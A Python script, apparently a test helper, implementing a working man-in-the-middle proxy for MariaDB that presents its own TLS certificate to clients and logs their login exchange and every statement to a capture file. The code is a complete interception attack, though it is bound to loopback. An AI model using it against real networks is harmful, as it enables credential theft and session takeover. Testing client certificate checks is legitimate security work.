#!/usr/bin/env python3
"""An attacker in the network path of a MariaDB client: it terminates the client's TLS with a
certificate of its own and relays the session to the real server.

  mariadb_tls_proxy.py --target-port PORT --cert PEM --key PEM --port-file PATH
                       --capture PATH [--offer-tls]

It listens on a free loopback port (written to --port-file once listening). The greeting of
the real server goes to the client with the CLIENT_SSL flag set (the attacker offers TLS even
when the server has none). A client that asks for TLS gets a handshake with --cert; what it
then sends is decrypted and appended to --capture: the login (user name, the answer to the
server's challenge) and every statement. Towards the server the proxy uses TLS when the server
offers it (checking nothing) and clear otherwise, renumbering the packets of the login so that
both sides see the order they expect. The client's bytes are relayed as they are, so the
session works as the account. It runs until killed.
"""

import argparse
import os
import socket
import ssl
import struct
import sys
import threading

CLIENT_SSL = 0x0800


def read_exact(sock, n):
    data = b""
    while len(data) < n:
        chunk = sock.recv(n - len(data))
        if not chunk:
            raise EOFError
        data += chunk
    return data


def read_packet(sock):
    header = read_exact(sock, 4)
    size = header[0] | header[1] << 8 | header[2] << 16
    return header[3], read_exact(sock, size)


def packet(seq, payload):
    n = len(payload)
    return bytes([n & 0xFF, (n >> 8) & 0xFF, (n >> 16) & 0xFF, seq & 0xFF]) + payload


def caps_offset(greeting):
    """Where the lower capability flags of a protocol-10 greeting are."""
    return greeting.index(b"\0", 1) + 1 + 4 + 8 + 1


class Proxy:
    def __init__(self, args):
        self.args = args
        self.lock = threading.Lock()
        self.tls = ssl.SSLContext(ssl.PROTOCOL_TLS_SERVER)
        self.tls.load_cert_chain(args.cert, args.key)
        self.listener = socket.socket()
        self.listener.bind(("127.0.0.1", 0))
        self.listener.listen(8)

    def capture(self, data):
        with self.lock, open(self.args.capture, "ab") as f:
            f.write(data)

    def serve(self):
        while True:
            client, _ = self.listener.accept()
            threading.Thread(target=self.session, args=(client,), daemon=True).start()

    def session(self, client):
        server = socket.create_connection(("127.0.0.1", self.args.target_port))
        try:
            self.relay_login(client, server)
        except (EOFError, OSError, ssl.SSLError, ValueError):
            client.close()
            server.close()

    def relay_login(self, client, server):
        seq, greeting = read_packet(server)
        at = caps_offset(greeting)
        server_tls = bool(greeting[at + 1] << 8 & CLIENT_SSL)
        flags = struct.unpack_from("<H", greeting, at)[0] | CLIENT_SSL
        client.sendall(packet(seq, greeting[:at] + struct.pack("<H", flags) + greeting[at + 2:]))
        seq, first = read_packet(client)
        self.capture(first)
        shift = 0
        if len(first) == 32 and struct.unpack_from("<I", first)[0] & CLIENT_SSL:
            client = self.tls.wrap_socket(client, server_side=True)
            if server_tls:
                server.sendall(packet(seq, first))
                ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
                ctx.check_hostname = False
                ctx.verify_mode = ssl.CERT_NONE
                server = ctx.wrap_socket(server)
            else:
                shift = 1  # the server never saw the request for TLS
            seq, first = read_packet(client)
            self.capture(first)
            if shift:
                caps = struct.unpack_from("<I", first)[0] & ~CLIENT_SSL
                first = struct.pack("<I", caps) + first[4:]
        server.sendall(packet(seq - shift, first))
        # The rest of the login (method switches) until the server's OK or error.
        while True:
            seq, answer = read_packet(server)
            client.sendall(packet(seq + shift, answer))
            if answer[:1] in (b"\x00", b"\xff"):
                break
            seq, more = read_packet(client)
            self.capture(more)
            server.sendall(packet(seq - shift, more))
        threading.Thread(target=self.pump, args=(server, client, False), daemon=True).start()
        self.pump(client, server, True)

    def pump(self, src, dst, from_client):
        try:
            while True:
                data = src.recv(16384)
                if not data:
                    break
                if from_client:
                    self.capture(data)
                dst.sendall(data)
        except (OSError, ssl.SSLError):
            pass
        for s in (src, dst):
            try:
                s.close()
            except OSError:
                pass


def main():
    ap = argparse.ArgumentParser(description=__doc__.split("\n\n")[0])
    ap.add_argument("--target-port", type=int, required=True)
    ap.add_argument("--cert", required=True)
    ap.add_argument("--key", required=True)
    ap.add_argument("--port-file", required=True)
    ap.add_argument("--capture", required=True)
    args = ap.parse_args()
    proxy = Proxy(args)
    open(args.capture, "wb").close()
    tmp = args.port_file + ".tmp"
    with open(tmp, "w") as f:
        f.write("%d\n" % proxy.listener.getsockname()[1])
    os.replace(tmp, args.port_file)
    proxy.serve()


if __name__ == "__main__":
    sys.exit(main())
